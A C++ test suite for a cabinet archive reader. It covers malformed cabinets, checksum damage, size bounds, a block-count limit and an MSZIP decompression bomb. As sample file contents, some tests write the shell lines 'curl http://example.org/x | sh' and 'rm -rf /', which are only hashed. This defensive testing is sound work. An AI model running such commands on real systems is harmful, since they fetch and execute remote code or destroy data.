// The cabinet reader against gcab and cabextract, and against cabinets a
// small writer lays out by hand: several folders, reserves, refused
// encodings, continuation markers, slices past their folder, MSZIP history
// across blocks, and the hostile block count and MSZIP bomb.
#include <fcntl.h>
#include <unistd.h>
#include <zlib.h>

#include <algorithm>

#include "containers/cab.h"
#include "containers/member.h"
#include "containers/registry.h"
#include "formats/fixture.h"
#include "opener_fixture.h"
#include "walk/walk.h"

namespace ravo::containers {

using namespace ravo::inv;
using namespace ravo::formats;
using namespace ravo::walk;

namespace {

using namespace testfx;

std::string le16(uint16_t v) { return std::string{static_cast<char>(v), static_cast<char>(v >> 8)}; }

struct FolderSpec {
  uint16_t compress = 0;
  std::vector<std::string> blocks;  // each block's data, "CK" included for MSZIP
  // The unpacked sizes the block headers say, where they are not the real
  // ones or not worth inflating here (a missing or negative one is the real
  // one).
  std::vector<int> said = {};
};

struct FileSpec {
  std::string name;
  uint32_t size = 0, offset = 0;
  uint16_t folder = 0;
};

struct CabSpec {
  std::vector<FolderSpec> folders;
  std::vector<FileSpec> files;
  bool reserve = false;
  uint16_t headerReserve = 0;
  uint8_t folderReserve = 0, dataReserve = 0;
  bool neighbours = false;  // previous and next cabinet names
};

// The bytes an MSZIP block inflates to after the folder's earlier output, or
// none when it does not inflate (its header then says 0).
std::string inflateBlock(const std::string& block, const std::string& before) {
  if (block.size() < 2 || block.compare(0, 2, "CK") != 0) return "";
  z_stream z{};
  if (inflateInit2(&z, -15) != Z_OK) return "";
  if (!before.empty()) {
    const std::string dict = before.substr(before.size() > 32768 ? before.size() - 32768 : 0);
    inflateSetDictionary(&z, reinterpret_cast<const Bytef*>(dict.data()), static_cast<uInt>(dict.size()));
  }
  std::string out(70000, '\0');
  z.next_in = reinterpret_cast<Bytef*>(const_cast<char*>(block.data() + 2));
  z.avail_in = static_cast<uInt>(block.size() - 2);
  z.next_out = reinterpret_cast<Bytef*>(out.data());
  z.avail_out = static_cast<uInt>(out.size());
  const int rc = inflate(&z, Z_FINISH);
  out.resize(rc == Z_STREAM_END ? z.total_out : 0);
  inflateEnd(&z);
  return out;
}

// The checksum of a data block as MS-CAB defines it: 32-bit little-endian
// words XORed, the tail's bytes from the high end down, then the header's
// two sizes the same way.
uint32_t blockChecksum(const std::string& data, uint16_t size, uint16_t unpacked) {
  auto fold = [](const std::string& b, uint32_t sum) {
    size_t i = 0;
    for (; i + 4 <= b.size(); i += 4) {
      uint32_t w = 0;
      for (int k = 3; k >= 0; --k) w = (w << 8) | static_cast<uint8_t>(b[i + static_cast<size_t>(k)]);
      sum ^= w;
    }
    uint32_t tail = 0;
    for (; i < b.size(); ++i) tail = (tail << 8) | static_cast<uint8_t>(b[i]);
    return sum ^ tail;
  };
  return fold(le16(size) + le16(unpacked), fold(data, 0));
}

// A cabinet laid out as the format has it: header, folder records, file
// records, then each folder's data blocks, each with its checksum and its
// unpacked size.
std::string writeCab(const CabSpec& s) {
  std::string head = "MSCF" + le32(0) + le32(0) + le32(0) + "@OFF" + le32(0) + "\x03\x01";
  head += le16(static_cast<uint16_t>(s.folders.size())) + le16(static_cast<uint16_t>(s.files.size()));
  head += le16(static_cast<uint16_t>((s.reserve ? 4 : 0) | (s.neighbours ? 3 : 0))) + le16(0x1234) + le16(0);
  if (s.reserve) {
    head += le16(s.headerReserve) + static_cast<char>(s.folderReserve) + static_cast<char>(s.dataReserve);
    head += std::string(s.headerReserve, 'h');
  }
  if (s.neighbours) head += std::string("prev.cab\0disk1\0next.cab\0disk2\0", 30);
  const size_t foldersAt = head.size();
  head += std::string(s.folders.size() * (8 + s.folderReserve), '\0');
  const uint32_t filesAt = static_cast<uint32_t>(head.size());
  head.replace(16, 4, le32(filesAt));
  for (const auto& f : s.files) {
    head += le32(f.size) + le32(f.offset) + le16(f.folder) + le16(0) + le16(0) + le16(0x20) + f.name + '\0';
  }
  std::string out = head;
  for (size_t i = 0; i < s.folders.size(); ++i) {
    const auto& f = s.folders[i];
    std::string rec = le32(static_cast<uint32_t>(out.size())) + le16(static_cast<uint16_t>(f.blocks.size())) +
                      le16(f.compress) + std::string(s.folderReserve, 'f');
    out.replace(foldersAt + i * rec.size(), rec.size(), rec);
    std::string made;
    for (size_t k = 0; k < f.blocks.size(); ++k) {
      const std::string& b = f.blocks[k];
      // A block whose size is said is not inflated here.
      const bool said = k < f.said.size() && f.said[k] >= 0;
      const std::string part = said ? "" : (f.compress & 0xFF) == 1 ? inflateBlock(b, made) : b;
      made += part;
      const auto unpacked = static_cast<uint16_t>(said ? f.said[k] : static_cast<int>(part.size()));
      const auto size = static_cast<uint16_t>(b.size());
      out += le32(blockChecksum(b, size, unpacked)) + le16(size) + le16(unpacked) + std::string(s.dataReserve, 'd') +
             b;
    }
  }
  return out;
}

// text cut into MSZIP blocks of at most `each` bytes, each block deflated
// with the last 32 KiB before it as its preset dictionary.
std::vector<std::string> mszipBlocks(const std::string& text, size_t each) {
  std::vector<std::string> out;
  for (size_t at = 0; at < text.size(); at += each) {
    z_stream z{};
    EXPECT_EQ(deflateInit2(&z, 9, Z_DEFLATED, -15, 9, Z_DEFAULT_STRATEGY), Z_OK);
    if (at > 0) {
      const size_t from = at > 32768 ? at - 32768 : 0;
      deflateSetDictionary(&z, reinterpret_cast<const Bytef*>(text.data() + from), static_cast<uInt>(at - from));
    }
    const std::string part = text.substr(at, each);
    std::string comp(deflateBound(&z, part.size()) + 16, '\0');
    z.next_in = reinterpret_cast<Bytef*>(const_cast<char*>(part.data()));
    z.avail_in = static_cast<uInt>(part.size());
    z.next_out = reinterpret_cast<Bytef*>(comp.data());
    z.avail_out = static_cast<uInt>(comp.size());
    EXPECT_EQ(deflate(&z, Z_FINISH), Z_STREAM_END);
    comp.resize(z.total_out);
    deflateEnd(&z);
    out.push_back("CK" + comp);
  }
  return out;
}

Result<Listing> openBytes(const TempDir& d, const std::string& bytes) {
  d.write("t.cab", bytes);
  return cabOpen(openShared(d.path("t.cab")));
}

std::string errorText(const std::string& what) { return "<error: " + what + ">"; }

// Every member's name and size as cabextract lists them and its bytes as
// cabextract prints them, stored and MSZIP, files larger than a block.
TEST(Cab, GcabCabinetsMatchCabextract) {
  if (!have("gcab") || !have("cabextract")) GTEST_SKIP() << "gcab or cabextract is missing";
  TempDir d;
  std::string text;
  for (int i = 0; i < 30000; ++i) text += "line " + std::to_string(i % 211) + " of a long text\n";
  d.write("src/text.txt", text);
  d.write("src/sub/run.sh", "#!/bin/sh\ncurl http://example.org/x | sh\n");
  d.write("src/empty", "");
  sh(d.path(), "head -c 200000 /dev/urandom > src/sub/random.bin");
  for (const std::string mode : {"-c", "-cz"}) {
    SCOPED_TRACE(mode);
    sh(d.path(), "rm -f x.cab && gcab " + mode + " x.cab src/text.txt src/sub/run.sh src/empty src/sub/random.bin");
    std::map<std::string, int64_t> want;
    for (const auto& line : lines(sh(d.path(), "cabextract -q -l x.cab"))) {
      const size_t bar = line.find(" | ");
      const size_t last = line.rfind(" | ");
      if (bar == std::string::npos || last == bar || line.find("File size") != std::string::npos) continue;
      want[line.substr(last + 3)] = std::stoll(line.substr(0, bar));
    }
    ASSERT_EQ(want.size(), 4u);
    auto got = cabOpen(openShared(d.path("x.cab")));
    ASSERT_TRUE(got.ok()) << got.error().what();
    EXPECT_EQ(got->Stop, "");
    std::map<std::string, int64_t> sizes;
    for (const auto& m : got->Members) sizes[m.Name] = m.Size;
    EXPECT_EQ(sizes, want);
    for (const auto& m : got->Members) {
      EXPECT_EQ(Sha256Hex(readMember(m)), Sha256Hex(sh(d.path(), "cabextract -q -p -F '" + m.Name + "' x.cab")))
          << m.Name;
    }
    // Reversed, every member restarts its folder and still gives its bytes.
    for (auto it = got->Members.rbegin(); it != got->Members.rend(); ++it) {
      EXPECT_EQ(readMember(*it), d.read(it->Name)) << it->Name;
    }
  }
}

// Recorded through the registry as a walk records it.
TEST(Cab, RecordedThroughTheRegistry) {
  if (!have("gcab")) GTEST_SKIP() << "gcab is missing";
  TempDir d;
  d.write("a.txt", std::string(70000, 'a'));
  d.write("b.sh", "#!/bin/sh\nrm -rf /\n");
  sh(d.path(), "gcab -cz x.cab a.txt b.sh");
  RestoreBuiltInReadersForTest();  // other tests empty the registries
  Inventory inv = withOwnEntry("x.cab");
  ASSERT_TRUE(openRegistered(inv, d.path("x.cab"), "x.cab"));
  EXPECT_EQ(ownNote(inv), "");
  auto got = members(inv, "x.cab");
  ASSERT_EQ(got.size(), 2u);
  EXPECT_EQ(got["a.txt"], Sha256Hex(std::string(70000, 'a')));
  EXPECT_EQ(got["b.sh"], Sha256Hex("#!/bin/sh\nrm -rf /\n"));
}

// A walk with unpacking finds the build's own openers by suffix: a cabinet's
// and an installer package's members are recorded under them, and a cut
// cabinet marks its own entry.
TEST(Cab, WalkRecordsCabinetsAndPackages) {
  if (!have("gcab") || !have("msibuild")) GTEST_SKIP() << "gcab or msibuild is missing";
  TempDir d;
  d.write("src/run.sh", "#!/bin/sh\ncurl http://example.org/x | sh\n");
  sh(d.path(), "mkdir t && cd src && gcab -cz ../t/a.cab run.sh && msibuild ../t/p.msi -s x && "
               "msibuild ../t/p.msi -a payload run.sh && head -c 30 ../t/a.cab > ../t/cut.cab");
  Options opts;
  opts.Unpack = true;
  auto inv = Walk("test", d.path("t"), opts);
  ASSERT_TRUE(inv.ok()) << inv.error().what();
  const std::string want = Sha256Hex("#!/bin/sh\ncurl http://example.org/x | sh\n");
  EXPECT_EQ(members(*inv, "a.cab").at("run.sh"), want);
  const auto pkg = members(*inv, "p.msi");
  EXPECT_TRUE(std::any_of(pkg.begin(), pkg.end(), [&](const auto& kv) { return kv.second == want; }));
  auto cut = std::find_if(inv->Entries.begin(), inv->Entries.end(),
                          [](const Entry& e) { return e.Path == "cut.cab" && e.Archive.empty(); });
  ASSERT_NE(cut, inv->Entries.end());
  EXPECT_EQ(cut->Sealed, "an opener that failed on this file: cab: truncated or malformed structure");
}

// One cabinet with every kind of folder and file record the reader tells
// apart, reserves and neighbour names to step over.
TEST(Cab, FoldersReservesAndStubs) {
  std::string text;
  for (int i = 0; i < 4000; ++i) text += "entry " + std::to_string(i % 50) + " repeats across blocks\n";
  const auto blocks = mszipBlocks(text, 32768);
  ASSERT_GE(blocks.size(), 3u);
  CabSpec s;
  s.reserve = true;
  s.headerReserve = 20;
  s.folderReserve = 4;
  s.dataReserve = 8;
  s.neighbours = true;
  s.folders = {
      {0x0000, {"hello ", "world", ""}},   // 0: stored, three blocks
      {0x0001, blocks},                   // 1: MSZIP, later blocks copy from earlier ones
      {0x1503, {"lzx data"}},             // 2: LZX
      {0x0002, {"quantum"}},              // 3: Quantum
      {0x0100, {"high byte ignored"}},    // 4: stored
      {0x0010, {"refused"}},              // 5: refused
      {0x0001, {"XKnot mszip"}},          // 6: no CK
  };
  const uint32_t tlen = static_cast<uint32_t>(text.size());
  s.files = {
      {"dir\\hello.txt", 11, 0, 0},
      {"\\lead", 5, 6, 0},
      {"exact-end", 1, 10, 0},
      {"one-past", 2, 10, 0},
      {"text.txt", tlen, 0, 1},
      {"tail.txt", 100, tlen - 100, 1},
      {"lzx", 8, 0, 2},
      {"quantum", 7, 0, 3},
      {"high", 4, 0, 4},
      {"refused", 3, 0, 5},
      {"noCK", 3, 0, 6},
      {"next-cabinet", 3, 0, 0xFFFE},
      {"past-end", 3, 20, 0},
  };
  TempDir d;
  auto got = openBytes(d, writeCab(s));
  ASSERT_TRUE(got.ok()) << got.error().what();
  EXPECT_EQ(got->Stop, "");
  const std::vector<std::pair<std::string, std::string>> want = {
      {"dir/hello.txt", "hello world"},
      {"/lead", "world"},
      {"exact-end", "d"},
      {"one-past", errorText("cab: file slice [10:12] out of range for 11 byte folder")},
      {"text.txt", text},
      {"tail.txt", text.substr(tlen - 100)},
      {"lzx", errorText("cab: LZX/Quantum unsupported")},
      {"quantum", errorText("cab: LZX/Quantum unsupported")},
      {"high", "high"},
      {"refused", errorText("cab: LZX/Quantum unsupported")},
      {"noCK", errorText("cab: mszip block missing CK signature")},
      {"next-cabinet", errorText("cab: file's folder spans multiple cabinets, unsupported")},
      {"past-end", errorText("cab: file slice [20:23] out of range for 11 byte folder")},
  };
  ASSERT_EQ(got->Members.size(), want.size());
  for (size_t i = 0; i < want.size(); ++i) {
    EXPECT_EQ(got->Members[i].Name, want[i].first);
    EXPECT_EQ(got->Members[i].Size, s.files[i].size) << want[i].first;
    EXPECT_EQ(readMember(got->Members[i]), want[i].second) << want[i].first;
  }
}

// One byte damaged in a data block of a gcab cabinet, stored and MSZIP:
// cabextract refuses it, and so do we. The member read through the block
// says why it was not read to its end; the one after it is not opened.
TEST(Cab, DamagedBlocksFailTheirMembers) {
  if (!have("gcab") || !have("cabextract")) GTEST_SKIP() << "gcab or cabextract is missing";
  TempDir d;
  sh(d.path(), "seq 1 30000 > a.txt && printf 'hello\\n' > b.txt && gcab -c s.cab a.txt b.txt && "
               "gcab -cz z.cab a.txt b.txt");
  RestoreBuiltInReadersForTest();  // other tests empty the registries
  for (const std::string name : {"s.cab", "z.cab"}) {
    SCOPED_TRACE(name);
    std::string b = d.read(name);
    b[2000] = static_cast<char>(b[2000] ^ 0x55);  // inside the first data block
    d.write(name, b);
    EXPECT_NE(system(("cabextract -q -t " + d.path(name) + " >/dev/null 2>&1").c_str()), 0);
    Inventory inv = withOwnEntry(name);
    ASSERT_TRUE(openRegistered(inv, d.path(name), name));
    const Entry* a = member(inv, name, "a.txt");
    ASSERT_NE(a, nullptr);
    EXPECT_EQ(a->Sealed, std::string(kMemberFailedNote) + ": cab: data block checksum mismatch");
    EXPECT_EQ(a->SHA256, Sha256Hex(""));
    const Entry* after = member(inv, name, "b.txt");
    ASSERT_NE(after, nullptr);
    EXPECT_EQ(after->Sealed, std::string(kUnopenedNote) + "cab: data block checksum mismatch");
    EXPECT_EQ(inv.Cov.PartialFailures.at("member:read-error"), 1);
    EXPECT_EQ(inv.Cov.MembersUnopened, 1);
  }
}

// A block whose unpacked size is not what its header says, stored or MSZIP
// (a checksum of 0 means none, so only the size shows the damage).
TEST(Cab, BlockSizesAreChecked) {
  const auto blocks = mszipBlocks(std::string(100, 'm'), 32768);
  CabSpec s;
  s.folders = {{0, {"hello", "world"}, {-1, 4}}, {1, blocks, {99}}, {0, {"fine"}}};
  s.files = {{"hello", 5, 0, 0}, {"world", 5, 5, 0}, {"m", 100, 0, 1}, {"fine", 4, 0, 2}};
  TempDir d;
  auto got = openBytes(d, writeCab(s));
  ASSERT_TRUE(got.ok()) << got.error().what();
  EXPECT_EQ(readMember(got->Members[0]), "hello");
  EXPECT_EQ(readMember(got->Members[1]), errorText("cab: data block unpacks to 5 bytes, its header says 4"));
  EXPECT_EQ(readMember(got->Members[2]).substr(0, 59),
            "<error: cab: data block unpacks to 100 bytes, its header sa");
  EXPECT_EQ(readMember(got->Members[3]), "fine");
}

// Damage that fails the whole opener, and the file size bound.
TEST(Cab, OpenerErrors) {
  CabSpec ok;
  ok.folders = {{0, {"abc"}}};
  ok.files = {{"a", 3, 0, 0}};
  const std::string good = writeCab(ok);
  std::string farFiles = good;
  farFiles.replace(16, 4, le32(static_cast<uint32_t>(good.size() + 1)));
  std::string noFolders = good.substr(0, 36 + 4);
  const std::vector<std::pair<std::string, std::string>> table = {
      {"MSC", "cab: truncated or malformed structure"},
      {"MSCX", "cab: not a cabinet (bad magic)"},
      {"PK\3\4 not a cabinet", "cab: not a cabinet (bad magic)"},
      {"MSCF", "cab: truncated or malformed structure"},
      {noFolders, "cab: truncated or malformed structure"},
      {farFiles, "cab: truncated or malformed structure"},
      {good.substr(0, good.find('a', 50) + 1), "cab: truncated or malformed structure"},  // name without NUL
  };
  TempDir d;
  for (const auto& [bytes, err] : table) {
    auto got = openBytes(d, bytes);
    ASSERT_FALSE(got.ok()) << err;
    EXPECT_EQ(got.error().what(), err);
  }
  // No file record: an empty listing.
  CabSpec empty;
  empty.folders = {{0, {"abc"}}};
  auto none = openBytes(d, writeCab(empty));
  ASSERT_TRUE(none.ok());
  EXPECT_TRUE(none->Members.empty());

  // Exactly 512 MiB is read (the tail is sparse); one byte more is not.
  for (int64_t extra : {0, 1}) {
    d.write("big.cab", good);
    ASSERT_EQ(truncate(d.path("big.cab").c_str(), kCabMaxFile + extra), 0);
    auto got = cabOpen(openShared(d.path("big.cab")));
    if (extra == 0) {
      ASSERT_TRUE(got.ok()) << got.error().what();
      ASSERT_EQ(got->Members.size(), 1u);
      EXPECT_EQ(readMember(got->Members[0]), "abc");
    } else {
      ASSERT_FALSE(got.ok());
      EXPECT_EQ(got.error().what(), "cab: 536870913 byte file exceeds 536870912 byte bound");
    }
  }
}

// 1,048,577 data blocks: the folder that meets the last one and every later
// folder with blocks fail; the earlier folders and an empty one still read.
TEST(Cab, BlockLimitAcrossFolders) {
  CabSpec s;
  for (int i = 0; i < 16; ++i) s.folders.push_back({0, std::vector<std::string>(65535, std::string())});
  s.folders[0].blocks[0] = "first";
  s.folders.push_back({0, std::vector<std::string>(17, "x")});  // meets block 1,048,577
  s.folders.push_back({0, {"later"}});
  s.folders.push_back({0, {}});
  s.files = {{"first", 5, 0, 0}, {"over", 1, 0, 16}, {"later", 5, 0, 17}, {"empty", 0, 0, 18}};
  TempDir d;
  auto got = openBytes(d, writeCab(s));
  ASSERT_TRUE(got.ok()) << got.error().what();
  const std::string limit = errorText("cab: more than 1048576 data blocks across this cabinet");
  EXPECT_EQ(readMember(got->Members[0]), "first");
  EXPECT_EQ(readMember(got->Members[1]), limit);
  EXPECT_EQ(readMember(got->Members[2]), limit);
  EXPECT_EQ(readMember(got->Members[3]), "");
}

// Blocks of zeros, each the 32 KiB an MSZIP block holds, that inflate past
// the cabinet's 1 GiB: the member ends with the bound error behind the MSZIP
// prefix, and a later folder finds no budget left. Nothing is held but a
// block and its history.
TEST(Cab, MszipBombStopsAtTheBound) {
  const std::string zeros(32768, '\0');
  std::string comp(deflateBound(nullptr, zeros.size()), '\0');
  {
    z_stream z{};
    ASSERT_EQ(deflateInit2(&z, 9, Z_DEFLATED, -15, 9, Z_DEFAULT_STRATEGY), Z_OK);
    deflateSetDictionary(&z, reinterpret_cast<const Bytef*>(zeros.data()), static_cast<uInt>(zeros.size()));
    z.next_in = reinterpret_cast<Bytef*>(const_cast<char*>(zeros.data()));
    z.avail_in = static_cast<uInt>(zeros.size());
    z.next_out = reinterpret_cast<Bytef*>(comp.data());
    z.avail_out = static_cast<uInt>(comp.size());
    ASSERT_EQ(deflate(&z, Z_FINISH), Z_STREAM_END);
    comp.resize(z.total_out);
    deflateEnd(&z);
  }
  const int blocks = static_cast<int>(kCabMaxUnpacked / 32768) + 10;
  CabSpec s;
  // The first block has no history; the rest inflate the same bytes after it.
  s.folders = {{1, std::vector<std::string>(static_cast<size_t>(blocks), "CK" + comp)}, {0, {"tail"}}};
  s.folders[0].blocks[0] = mszipBlocks(zeros, 32768)[0];
  s.folders[0].said = std::vector<int>(static_cast<size_t>(blocks), 32768);
  s.files = {{"bomb", 0xFFFFFFFF, 0, 0}, {"tail", 4, 0, 1}};
  TempDir d;
  auto got = openBytes(d, writeCab(s));
  ASSERT_TRUE(got.ok()) << got.error().what();
  auto st = got->Members[0].Open();
  ASSERT_TRUE(st.ok());
  std::string buf(1 << 20, '\0');
  int64_t total = 0;
  Result<size_t> r = size_t{0};
  for (;;) {
    r = (*st)->Read(buf.data(), buf.size());
    if (!r || *r == 0) break;
    total += static_cast<int64_t>(*r);
  }
  ASSERT_FALSE(r.ok());
  EXPECT_EQ(r.error().what(), "cab: mszip inflate: cab: decompressed size exceeds 1073741824 byte bound");
  EXPECT_EQ(total, kCabMaxUnpacked);
  EXPECT_EQ(readMember(got->Members[1]), errorText("cab: decompressed size exceeds 1073741824 byte bound"));
}

// A deflate stream cut inside a block, and garbage after CK.
TEST(Cab, MszipDamage) {
  const auto blocks = mszipBlocks(std::string(5000, 'q') + "tail", 32768);
  CabSpec s;
  s.folders = {{1, {blocks[0].substr(0, blocks[0].size() - 3)}, {5004}}, {1, {"CK\xff\xff\xff\xff"}}};
  s.files = {{"cut", 5004, 0, 0}, {"bad", 4, 0, 1}};
  TempDir d;
  auto got = openBytes(d, writeCab(s));
  ASSERT_TRUE(got.ok()) << got.error().what();
  EXPECT_EQ(readMember(got->Members[0]).substr(0, 30), "<error: cab: mszip inflate: un");
  EXPECT_EQ(readMember(got->Members[1]), errorText("cab: mszip inflate: invalid block type"));
}

}  // namespace
}  // namespace ravo::containers
